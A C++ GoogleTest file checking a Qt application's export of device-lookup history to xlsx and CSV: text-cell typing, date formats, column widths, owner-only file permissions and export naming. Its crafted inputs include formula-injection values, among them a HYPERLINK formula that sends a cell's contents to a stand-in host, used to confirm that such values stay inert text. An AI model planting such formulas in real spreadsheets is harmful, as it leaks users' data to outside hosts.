/*
 * Checks exportHistory, which writes entries either as a workbook or as CSV, and the naming
 * helpers exportTarget and suggestedExportName. The workbook is read back through
 * testing::readWorkbook, whose "whole" object describes the sheet and whose cells carry a type, a
 * value and a number format. craftedEntries gives values a spreadsheet would alter, and textsOf
 * gives what columns 1 to 8 must hold for an entry. Each test gets its own temporary folder, and
 * an application object exists before it runs.
 */
#include "flows/history/history_csv.h"
#include "flows/history/history_export.h"
#include "tests/files/file_conditions.h"
#include "tests/flows/history/history_fixture.h"
#include "tests/flows/history/workbook_reader.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace ftq {
namespace {

// Values a spreadsheet likes to change: formulas, a phone number with its "+", a 15-digit IMEI,
// leading zeros, an 11-digit number, Chinese, a line break, an empty value.
std::vector<LookupEntry> craftedEntries()
{
    // Entry 1 packs a formula serial, a "+" phone number, leading zeros and an empty date into one
    // row.
    LookupEntry first = testing::seriesEntry(1);
    first.serial = QStringLiteral("=HYPERLINK(\"http://x/?d=\"&B2,\"点击\")");
    first.faceTimeNumber = QStringLiteral("+8613800138000");
    first.lookupsLeft = QStringLiteral("0012");
    first.lastRestore = QString();
    // 09:00:01 and 900 ms UTC: the time cell must drop the fraction rather than round it to 02.
    first.time = QDateTime(QDate(2026, 3, 1), QTime(9, 0, 1, 900), QTimeZone::utc());
    LookupEntry second = testing::seriesEntry(2);
    second.serial = QStringLiteral("356789101234567");
    second.faceTimeNumber = QStringLiteral("13800138000");
    second.model = QStringLiteral("=1+1");
    second.firstActivation = QStringLiteral("line one\nline two");
    LookupEntry third = testing::seriesEntry(3);
    // The masked key keeps its first characters, so its cell still starts with "-".
    third.key = QStringLiteral("-9KD3-XM41-PL08");
    third.serial = QStringLiteral("@SUM(A1:A9)");
    third.faceTimeNumber = QStringLiteral("+86 138 0013 8000");
    return {first, second, third};
}

QStringList textsOf(const LookupEntry &entry)
{
    return {maskedKey(entry.key), entry.model,
            entry.serial,         entry.firstActivation,
            entry.lastRestore,    entry.faceTimeNumber,
            entry.lookupsLeft,    entry.reportRead ? QStringLiteral("是") : QStringLiteral("否")};
}

// QTemporaryDir removes the folder and everything written to it when the test ends.
class HistoryExport : public ::testing::Test
{
protected:
    // This creates a QCoreApplication once for the whole test program if none exists yet.
    void SetUp() override { testing::ensureApplication(); }

    QTemporaryDir m_dir;
};

// Every value is a text cell holding exactly the value, whatever it looks like; the time is a
// date cell; the sheet is laid out for reading.
TEST_F(HistoryExport, workbook_valuesAreTextCellsAndTheTimeADate)
{
    const std::vector<LookupEntry> entries = craftedEntries();
    const QString path = m_dir.filePath(QStringLiteral("out.xlsx"));
    ASSERT_TRUE(exportHistory({path, ExportFormat::Workbook}, entries));
    const testing::ReadWorkbook book = testing::readWorkbook(path);
    ASSERT_TRUE(book.error.isEmpty()) << book.error.toStdString();

    // There is one sheet. Freezing at A2 keeps the header row in view, and the filter A1:I4 spans
    // nine columns and the header plus three entries.
    EXPECT_EQ(book.whole[QLatin1String("sheets")].toArray(),
              QJsonArray{QStringLiteral("查询记录")});
    EXPECT_EQ(book.whole[QLatin1String("frozen")].toString(), QStringLiteral("A2"));
    EXPECT_EQ(book.whole[QLatin1String("filter")].toString(), QStringLiteral("A1:I4"));
    const QStringList headers{
        QStringLiteral("查询时间"),         QStringLiteral("Key"),
        QStringLiteral("设备型号"),         QStringLiteral("序列号或IMEI"),
        QStringLiteral("首次激活日期"),     QStringLiteral("最后刷机激活日期"),
        QStringLiteral("FaceTime激活号码"), QStringLiteral("剩余可用查询次数"),
        QStringLiteral("报告可读")};
    // Four rows: the header and the three entries.
    ASSERT_EQ(book.rowCount(), 4);
    for (int column = 0; column < headers.size(); ++column) {
        EXPECT_EQ(book.cell(0, column).type, QStringLiteral("s"));
        EXPECT_EQ(book.cell(0, column).value.toString(), headers[column]);
    }

    // Sheet row r holds entries[r - 1]; row 0 is the header.
    for (int row = 1; row <= 3; ++row) {
        const LookupEntry &entry = entries[row - 1];
        const testing::WorkbookCell time = book.cell(row, 0);
        EXPECT_EQ(time.type, QStringLiteral("d")) << row;
        // To the second, as the window shows it: 09:00:01.9 is 09:00:01, not 09:00:02.
        EXPECT_EQ(time.value.toString(),
                  entry.time.toLocalTime().toString(QStringLiteral("yyyy-MM-ddTHH:mm:ss")));
        EXPECT_EQ(time.format, QStringLiteral("yyyy-mm-dd hh:mm:ss"));
        const QStringList texts = textsOf(entry);
        for (int column = 1; column < headers.size(); ++column) {
            const testing::WorkbookCell cell = book.cell(row, column);
            const QString &text = texts[column - 1];
            // An empty value leaves no cell at all (no type); entry 1's last restore date at row
            // 1, column 5 is such a case.
            if (text.isEmpty()) {
                EXPECT_TRUE(cell.type.isEmpty()) << row << ',' << column;
                continue;
            }
            // Type "s" with format "@" keeps text such as "0012" and the 15-digit IMEI exactly as
            // written.
            EXPECT_EQ(cell.type, QStringLiteral("s")) << row << ',' << column;
            EXPECT_EQ(cell.value.toString(), text) << row << ',' << column;
            EXPECT_EQ(cell.format, QStringLiteral("@")) << row << ',' << column;
        }
    }

    // Wide enough for what they hold, never absurdly wide.
    const QJsonObject widths = book.whole[QLatin1String("widths")].toObject();
    // 19 is the length of "yyyy-mm-dd hh:mm:ss", the time column's format.
    EXPECT_GE(widths[QLatin1String("A")].toDouble(), 19);
    EXPECT_GE(widths[QLatin1String("D")].toDouble(), 37) << "the HYPERLINK serial";
    EXPECT_GE(widths[QLatin1String("H")].toDouble(), 16) << "its header: eight Chinese characters";
    // The upper bound of 60 applies to every column in the widths object.
    for (const QJsonValue width : widths)
        EXPECT_LE(width.toDouble(), 60);
}

// A cell holds at most 32,767 characters; a longer value is cut there rather than lose the export.
TEST_F(HistoryExport, workbook_overlongValueIsCutToWhatACellHolds)
{
    // Both characters are one UTF-16 unit each, so the first 32,767 units are 20,000 of the
    // Chinese character followed by 12,767 'a'.
    LookupEntry entry = testing::seriesEntry(1);
    entry.model = QString(20000, u'深') + QString(20000, u'a');
    const QString path = m_dir.filePath(QStringLiteral("long.xlsx"));
    ASSERT_TRUE(exportHistory({path, ExportFormat::Workbook}, {&entry, 1}));
    const testing::ReadWorkbook book = testing::readWorkbook(path);
    ASSERT_TRUE(book.error.isEmpty()) << book.error.toStdString();
    // Row 1, column 2 is the model cell of the only entry.
    EXPECT_EQ(book.cell(1, 2).value.toString(), entry.model.left(32767));
}

// Both formats: the file is its owner's alone, also where a file readable by all stood before,
// and a file that cannot be written says so.
TEST_F(HistoryExport, filesAreOwnerOnlyAndFailuresReported)
{
    const testing::PermissiveUmask umask;
    const std::vector<LookupEntry> entries = craftedEntries();
    // Each format in turn first replaces an existing file of mode 0644 and then fails on a missing
    // folder.
    for (const ExportFormat format : {ExportFormat::Workbook, ExportFormat::Csv}) {
        const QString path = m_dir.filePath(suggestedExportName(QDate(2026, 3, 2), format));
        // A file already at the suggested name, with group and others allowed to read it.
        QFile old(path);
        ASSERT_TRUE(old.open(QIODevice::WriteOnly));
        old.write("old");
        old.close();
        ASSERT_TRUE(old.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ReadGroup |
                                       QFile::ReadOther));

        EXPECT_TRUE(exportHistory({path, format}, entries));
        // The result is 0600 even though the replaced file was 0644.
        EXPECT_EQ(testing::modeOf(path), 0600);
        // The CSV export writes exactly historyCsv's bytes; the workbook is only checked to read
        // back without error.
        if (format == ExportFormat::Csv)
            EXPECT_EQ(testing::fileBytes(path), historyCsv(entries));
        else
            EXPECT_TRUE(testing::readWorkbook(path).error.isEmpty());

        // A path inside folders that do not exist must report failure.
        EXPECT_FALSE(
            exportHistory({m_dir.filePath(QStringLiteral("no/such/folder/out")), format}, entries));
    }
    // Only the two exports remain, even counting hidden files, so neither a failed nor a finished
    // export leaves a temporary file behind.
    EXPECT_EQ(QDir(m_dir.path()).entryList(QDir::Files | QDir::Hidden),
              (QStringList{QStringLiteral("查询记录-2026-03-02.csv"),
                           QStringLiteral("查询记录-2026-03-02.xlsx")}));
}

// A name ending in .csv or .xlsx, in any letter case, decides the format and is kept as given; any
// other name, including .txt and .xls, keeps the chosen format and gets its extension appended.
TEST(ExportTarget, theNameSaysTheFormatElseTheChosenOne)
{
    const struct
    {
        QString chosen;
        ExportFormat chosenFormat;
        ExportTarget target;
    } cases[] = {
        {QStringLiteral("/d/a"),
         ExportFormat::Workbook,
         {QStringLiteral("/d/a.xlsx"), ExportFormat::Workbook}},
        {QStringLiteral("/d/a"),
         ExportFormat::Csv,
         {QStringLiteral("/d/a.csv"), ExportFormat::Csv}},
        {QStringLiteral("/d/a.CSV"),
         ExportFormat::Workbook,
         {QStringLiteral("/d/a.CSV"), ExportFormat::Csv}},
        {QStringLiteral("/d/a.xlsx"),
         ExportFormat::Csv,
         {QStringLiteral("/d/a.xlsx"), ExportFormat::Workbook}},
        {QStringLiteral("/d/a.XLSX"),
         ExportFormat::Workbook,
         {QStringLiteral("/d/a.XLSX"), ExportFormat::Workbook}},
        {QStringLiteral("/d/a.txt"),
         ExportFormat::Csv,
         {QStringLiteral("/d/a.txt.csv"), ExportFormat::Csv}},
        {QStringLiteral("/d/a.xls"),
         ExportFormat::Workbook,
         {QStringLiteral("/d/a.xls.xlsx"), ExportFormat::Workbook}},
    };
    for (const auto &c : cases)
        EXPECT_EQ(exportTarget(c.chosen, c.chosenFormat), c.target) << c.chosen.toStdString();
    // Suggested names are 查询记录- followed by the date as yyyy-MM-dd and the format's extension.
    EXPECT_EQ(suggestedExportName(QDate(2026, 3, 2), ExportFormat::Workbook),
              QStringLiteral("查询记录-2026-03-02.xlsx"));
    EXPECT_EQ(suggestedExportName(QDate(2026, 12, 31), ExportFormat::Csv),
              QStringLiteral("查询记录-2026-12-31.csv"));
}

} // namespace
} // namespace ftq
